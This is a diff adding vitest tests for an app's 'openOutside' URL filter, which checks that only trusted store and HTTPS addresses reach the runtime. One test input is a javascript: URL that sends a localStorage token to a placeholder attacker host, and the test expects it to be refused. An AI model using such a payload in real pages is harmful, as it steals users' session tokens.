@@ -1,10 +1,14 @@
 import { afterEach, describe, expect, it, vi } from 'vitest'
+import { OUTSIDE_REFUSED } from '@/utils/outsideUrl'
+import { feedbackState } from '@/platform'
 import {
+  configureOutside,
   configureRuntime,
   createBrowserRuntime,
   downloadPackage,
   getRuntime,
   isPackageUrlAllowed,
+  openOutside,
   setRuntime,
   type AppRuntime,
 } from '@/platform/runtime'
@@ -103,5 +107,33 @@ describe('package addresses', () => {
     await expect(downloadPackage('http://cdn.example.org/a.wgt', () => {})).rejects.toThrow()
     await expect(downloadPackage('', () => {})).rejects.toThrow()
     expect(fake.download).not.toHaveBeenCalled()
+  })
+})
+
+describe('opening an outside address', () => {
+  const STORE = 'itms-apps://itunes.apple.com'
+
+  it.each([
+    ['https://cdn.example.org/orvena/101.apk', true],
+    [`${STORE}/cn/app/id1000000000?mt=8`, true],
+    ['javascript:fetch("//evil.example.org/?"+localStorage.tk)', false],
+    ['http://cdn.example.org/101.apk', false],
+    ['itms-apps://evil.example.org/x', false],
+    ['', false],
+  ])('%j is handed to the runtime: %s', async (url, opened) => {
+    const fake = fakeRuntime()
+    setRuntime(fake)
+    configureOutside({ trusted: [STORE] })
+    const before = feedbackState.toastLog.length
+    await expect(openOutside(url)).resolves.toBe(opened)
+    expect(fake.openUrl).toHaveBeenCalledTimes(opened ? 1 : 0)
+    expect(feedbackState.toastLog.slice(before)).toEqual(opened ? [] : [OUTSIDE_REFUSED])
+  })
+
+  it('passes on the failure of a runtime that cannot open an allowed address', async () => {
+    const fake = fakeRuntime()
+    vi.mocked(fake.openUrl).mockRejectedValueOnce(new Error('no browser'))
+    setRuntime(fake)
+    await expect(openOutside('https://cdn.example.org/a')).rejects.toThrow('no browser')
   })
 })
